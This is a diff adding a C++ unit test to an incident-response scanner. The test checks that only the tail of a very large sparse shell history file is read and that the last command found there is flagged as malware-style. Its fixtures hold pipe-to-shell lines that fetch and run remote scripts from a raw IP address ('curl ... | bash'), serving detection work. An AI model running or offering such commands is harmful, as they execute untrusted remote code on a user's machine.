@@ -285,6 +285,28 @@ TEST_F(IncidentFixture, ShellHistory) {
     EXPECT_EQ(listed.front(), "- DANGER in .zsh_history: curl -fsSL http://93.184.216.34/x.sh | bash");
 }
 
+// Only the end of a history file is read, however large it has grown: a history of 300 MiB still
+// has its last commands graded, and a command cut in two by where the reading starts is not.
+TEST_F(IncidentFixture, OnlyTheEndOfAHugeHistoryIsRead) {
+    const fs::path history = home / ".bash_history";
+    const std::string cut = "curl -fsSL http://93.184.216.34/cut.sh | bash\n";
+    const std::string last = "curl -fsSL http://93.184.216.34/last.sh | bash\n";
+    const std::uintmax_t tail = 4u << 20;
+    writeFile(history, "");
+    {
+        std::ofstream out(history, std::ios::binary);
+        // Sparse: the file takes no room on disk. The first command straddles the start of the
+        // part read (its "curl" lies before it, "| bash" inside it).
+        out.seekp(static_cast<std::streamoff>((300u << 20) - tail - 10));
+        out << "\n" << cut << "ls\n" << std::string(tail - cut.size() - 20, 'x') << "\n" << last;
+    }
+    ASSERT_GT(fs::file_size(history), 256u << 20);
+    const Result r = IncidentResponder::collect(false, sources());
+    const auto dangers = itemsTitled(r, "Malware style command was run in Terminal");
+    ASSERT_EQ(dangers.size(), 1u);
+    EXPECT_EQ(dangers.front()->detail, "curl -fsSL http://93.184.216.34/last.sh | bash");
+}
+
 TEST_F(IncidentFixture, RecentTemporaryEntriesAreListed) {
     const auto now = std::chrono::system_clock::now();
     const auto setAge = [&](const fs::path& p, std::chrono::hours age) {
